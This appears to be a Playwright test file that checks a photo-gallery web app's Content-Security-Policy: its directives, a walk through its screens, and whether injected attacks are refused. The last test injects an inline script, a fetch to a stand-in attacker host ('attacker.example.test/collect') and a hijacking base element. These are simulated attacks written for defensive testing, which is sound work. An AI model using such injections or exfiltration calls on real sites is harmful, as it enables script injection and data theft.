/*
 * Tests the page's Content-Security-Policy from three sides: the sources written in its meta tag,
 * a walk through the screens that must raise no violation, and injected content that must be
 * refused. Violations are collected by a listener inside the page and read back from the test. An
 * init script only reaches documents loaded after it is added, so the recorder has to be set up
 * before the app is opened.
 */
import type { Page } from '@playwright/test';
import { CRASH_ENDPOINT_PORT, STATISTICS_ORIGIN } from './e2e-settings.mjs';
import { expect, openApp, test } from './fixtures.ts';

// The build's Content-Security-Policy: the app runs every screen under it without a violation,
// and what it forbids stays forbidden.

const PRIVACY = 'https://glimmerfold.app/privacy-policy';
const top = (page: Page) => page.locator('.gf-page[data-top="true"]');
const cells = (page: Page) => top(page).locator('[data-key="galleryPhotosGridView"]').getByRole('button');

/**
 * The array lives in the page, so the caller gets a function that fetches its present contents,
 * not the list itself. Every new document starts with an empty array, and the read covers the main
 * frame only.
 */
async function recordViolations(page: Page) {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { gfViolations: string[] }).gfViolations = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.effectiveDirective} ${e.blockedURI}`));
  });
  return () => page.evaluate(() => (window as unknown as { gfViolations: string[] }).gfViolations);
}

test('the policy is set from the build settings, with no inline or evaluated scripts', async ({ page }) => {
  await openApp(page);
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  // Turns "script-src 'self'; object-src 'none'" into { 'script-src': ["'self'"], 'object-src':
  // ["'none'"] }. The quotes stay part of the source, which is why the expected values carry them.
  const directives = Object.fromEntries(policy!.split('; ').map((d) => [d.split(' ')[0], d.split(' ').slice(1)]));
  expect(directives['script-src']).toEqual(["'self'"]);
  expect(directives['object-src']).toEqual(["'none'"]);
  expect(directives['base-uri']).toEqual(["'none'"]);
  // The comparison is exact and ordered, so an added, dropped or moved origin fails here.
  expect(directives['connect-src']).toEqual([
    "'self'",
    STATISTICS_ORIGIN,
    `http://127.0.0.1:${CRASH_ENDPOINT_PORT}`,
    new URL(PRIVACY).origin,
  ]);
});

test('every screen runs under the policy without a violation', async ({ page, consoleErrors }) => {
  const violations = await recordViolations(page);
  await page
    .context()
    .route(`${new URL(PRIVACY).origin}/**`, (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: '<title>Privacy</title><h1>Privacy policy</h1>' }),
    );
  await openApp(page);
  await top(page)
    .getByRole('button', { name: /pictures$/ })
    .first()
    .click();
  await page.getByRole('button', { name: 'Close ad' }).click();
  await expect(cells(page).first()).toBeVisible();
  await cells(page).nth(1).click();
  await expect(top(page).locator('[data-full-picture][data-decoded="true"]').first()).toBeAttached();
  await page.keyboard.press('ArrowRight');
  await page.goBack();
  await page.goBack();
  await top(page).getByRole('button', { name: 'About' }).first().click();
  await top(page).getByRole('button', { name: 'Terms & Conditions' }).click();
  await expect(
    page.frameLocator('iframe[title="Privacy policy"]').getByRole('heading', { name: 'Privacy policy' }),
  ).toBeVisible();
  expect(await violations()).toEqual([]);
  // Only refused connections are tolerated; a policy message in the console has another text and
  // still fails the test.
  expect(
    consoleErrors.filter((line) => !line.startsWith('Failed to load resource: net::ERR_CONNECTION_REFUSED')),
  ).toEqual([]);
});

// Eval is not tried here: code evaluated through the test driver is exempt from the page's policy;
// the exact script-src above (no 'unsafe-eval') is what refuses it.
test('injected inline scripts, foreign connections and a base element are refused', async ({ page }) => {
  const violations = await recordViolations(page);
  await openApp(page);
  const outcome = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.gfInjected = true';
    document.head.append(script);
    // A network failure would also read as 'refused', so the recorded connect-src violation below
    // is what ties the refusal to the policy.
    const foreign = await fetch('https://attacker.example.test/collect').then(
      () => 'sent',
      () => 'refused',
    );
    // The first base element with an href decides how relative links resolve, hence the prepend.
    // Had it taken effect, 'x' would resolve to the foreign host.
    const base = document.createElement('base');
    base.href = 'https://attacker.example.test/';
    document.head.prepend(base);
    const link = document.createElement('a');
    link.href = 'x';
    return {
      injected: (window as unknown as { gfInjected?: boolean }).gfInjected === true,
      foreign,
      linkHost: new URL(link.href).host,
    };
  });
  expect(outcome).toEqual({ injected: false, foreign: 'refused', linkHost: new URL(page.url()).host });
  // Violation events arrive asynchronously, so the list is polled, and both sides are sorted
  // because their order does not matter. An inline script element is reported as script-src-elem.
  await expect
    .poll(async () => (await violations()).map((v) => v.split(' ')[0]).sort())
    .toEqual(['base-uri', 'connect-src', 'script-src-elem'].sort());
  console.log(`CSP abuse attempts refused: 3 (${(await violations()).join('; ')})`);
});
